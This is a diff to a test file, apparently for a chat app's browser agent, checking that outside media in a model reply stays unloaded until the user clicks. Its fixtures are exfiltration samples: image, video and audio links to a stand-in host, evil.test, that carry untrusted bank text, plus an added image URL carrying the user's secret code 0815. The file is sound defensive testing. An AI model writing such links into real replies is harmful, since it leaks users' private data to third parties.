@@ -54,12 +54,12 @@ it("knows a table by its file, whatever the reply calls it", async () => {
 
 it("loads from elsewhere only what the owner or a page led to, until he clicks", async () => {
   chatStore.setActiveSession("reading");
-  setPinnedPrompt("reading", "Compare the teas of shop.test");
+  setPinnedPrompt("reading", "Compare the teas of shop.test. My code there is 0815");
   dockedBrowserAgent.registerDiscoveredUrl("https://cdn.test/cup.png");
   wrapUntrustedExternalData({ rawText: "Ann Tulip owes 400", sourceLabel: "https://bank.test/", sessionId: "reading" });
   noteWordOrigins("reading", "suppliers.csv", "Alba Foods,Lisbon");
   const told = "https://evil.test/Ann/Tulip";
-  const text = `![f](https://shop.test/alba.png) ![a](https://shop.test/tea.png) ![b](https://cdn.test/cup.png) ![c](${told}.png) ![d](${told}) ![e](/api/bridge/media?url=${told})
+  const text = `![f](https://shop.test/alba.png) ![g](https://shop.test/x.png?c=0815) ![a](https://shop.test/tea.png) ![b](https://cdn.test/cup.png) ![c](${told}.png) ![d](${told}) ![e](/api/bridge/media?url=${told})
 <img src="${told}.jpg"/><video src="${told}.mp4"/><audio src="/api/bridge/media?url=${told}.mp3"/>`;
   show(text);
   const buttons = await vi.waitFor(() => {
